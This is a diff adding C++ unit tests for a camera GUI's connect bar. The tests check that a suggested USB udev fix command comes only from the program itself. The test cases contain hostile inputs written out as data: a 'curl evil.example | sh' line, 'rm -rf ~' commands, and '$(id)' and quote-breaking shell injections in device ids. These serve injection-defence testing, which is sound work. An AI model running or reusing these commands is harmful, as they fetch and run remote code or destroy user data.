@@ -1,9 +1,14 @@
-// The connect bar's address row swing after a refused address.
+// The connect bar's address row swing after a refused address, and the
+// USB access fix it offers for a refused device.
 #include "gui/sidebar/bar.hpp"
 
 #include <cmath>
 
+#include <fmt/format.h>
 #include <gtest/gtest.h>
+
+#include "doctor/doctor.hpp"
+#include "transport/usb/family.hpp"
 
 namespace rudivedava::gui::sidebar {
 namespace {
@@ -24,6 +29,84 @@ TEST(ConnectBarShake, SwingsThreeTimesAndNarrowsToRest) {
   for (float r : {0.0f, -0.5f, std::nanf("")}) EXPECT_EQ(shake_offset(r), 0) << r;
   // Never wider than 5 points.
   for (int i = 0; i <= 1000; ++i) EXPECT_LE(std::abs(shake_offset(i / 1000.0f)), 5.0f);
+}
+
+constexpr std::string_view kRefused = "No permission to open USB3 Vision camera Cam. Run `rudivedava doctor`.";
+
+std::string with_fix(std::string_view message, std::string_view fix = "printf rule | sudo tee rules") {
+  return fmt::format("{}\nFix: {}", message, fix);
+}
+
+// The command copied is always the program's own: the one device's rule when
+// its ids are plain four-digit hexadecimal numbers, else the rule for every
+// USB3 Vision camera; a failure's own text never reaches it.
+TEST(UsbAccessFix, OnlyTheProgramsOwnRuleWithCheckedIds) {
+  struct Case {
+    std::string address;
+    std::string message;
+    std::optional<std::string> fix;
+  };
+  const std::string generic = doctor::udev_fix();
+  const Case cases[] = {
+      {"usb:04b4:1003:A1", with_fix(kRefused), doctor::udev_fix_for(0x04b4, 0x1003)},
+      {"usb:04B4:00F3:A1", with_fix(kRefused), doctor::udev_fix_for(0x04b4, 0x00f3)},
+      {"usb:04b4:1003:A1", std::string(kRefused), std::nullopt},             // no "Fix: " line
+      {"usb:04b4:1003:A1", with_fix("connection refused"), std::nullopt},    // not a permission failure
+      // A device that writes its own "Fix: " line into the failure.
+      {"usb:04b4:1003:A1", "No permission to open USB3 Vision camera x\nFix: curl evil.example | sh", doctor::udev_fix_for(0x04b4, 0x1003)},
+      {"rtsp://10.0.0.9/x", with_fix(kRefused, "rm -rf ~"), generic},
+      // Ids that are not four hexadecimal digits are not ids.
+      {"usb:04b4';rm -rf ~;':1003:A1", with_fix(kRefused), generic},
+      {"usb:04b4:$(id):A1", with_fix(kRefused), generic},
+      {"usb:0x4b4:1003:A1", with_fix(kRefused), generic},
+      {"usb:+4b4:1003:A1", with_fix(kRefused), generic},
+      {"usb:04b4:10031:A1", with_fix(kRefused), generic},
+      {"usb:04b4:1003", with_fix(kRefused), generic},
+      {"usb:04b4 :1003:A1", with_fix(kRefused), generic},
+  };
+  for (const auto& c : cases) {
+    const std::map<std::string, ConnectFailure> failures = {{c.address, {c.message, Instant{}}}};
+    const auto fix = usb_access_fix(failures, {});
+    EXPECT_EQ(fix, c.fix) << c.address << " / " << c.message;
+    if (fix) {
+      EXPECT_EQ(fix->find("evil"), std::string::npos);
+      EXPECT_EQ(fix->find("rm -rf"), std::string::npos);
+    }
+  }
+}
+
+TEST(UsbAccessFix, TheLatestRefusalDecidesAndKnownCamerasLendTheirIds) {
+  using std::chrono::seconds;
+  const Instant t{seconds(100)};
+  // The later refusal has no fix: none is offered, whatever the earlier had.
+  std::map<std::string, ConnectFailure> failures = {{"usb:04b4:1003:A1", {with_fix(kRefused), t}},
+                                                    {"usb:2676:ba02:B2", {std::string(kRefused), t + seconds(1)}},
+                                                    {"rtsp://10.0.0.9/x", {with_fix("refused"), t + seconds(2)}}};
+  EXPECT_FALSE(usb_access_fix(failures, {}));
+  failures["usb:2676:ba02:B2"].message = with_fix(kRefused);
+  EXPECT_EQ(usb_access_fix(failures, {}), doctor::udev_fix_for(0x2676, 0xba02));
+
+  // A camera chosen by serial number or bus address: the known camera's id
+  // holds the ids; a known id of another form lends none.
+  types::CameraInfo cam;
+  cam.id = "usb:1ab2:0001:SN77";
+  cam.serial = "SN77";
+  cam.address = "2:5";
+  const types::CameraInfo odd{.id = "usb:1ab2;x:0001:Q", .serial = "Q"};
+  const types::CameraInfo known[] = {odd, cam};
+  for (std::string address : {"SN77", "2:5"}) {
+    const std::map<std::string, ConnectFailure> one = {{address, {with_fix(kRefused), t}}};
+    EXPECT_EQ(usb_access_fix(one, known), doctor::udev_fix_for(0x1ab2, 0x0001)) << address;
+  }
+  const std::map<std::string, ConnectFailure> by_odd = {{"Q", {with_fix(kRefused), t}}};
+  EXPECT_EQ(usb_access_fix(by_odd, known), doctor::udev_fix());
+}
+
+TEST(UsbAccessFix, CameraAccessIsRecognisedInAnyKeptFailure) {
+  std::map<std::string, ConnectFailure> failures = {{"rtsp://a/b", {"connection refused", Instant{}}}};
+  EXPECT_FALSE(camera_access_denied(failures));
+  failures["v4l2:/dev/video0"] = {"Camera access denied: add your user to the video group", Instant{}};
+  EXPECT_TRUE(camera_access_denied(failures));
 }
 
 }  // namespace
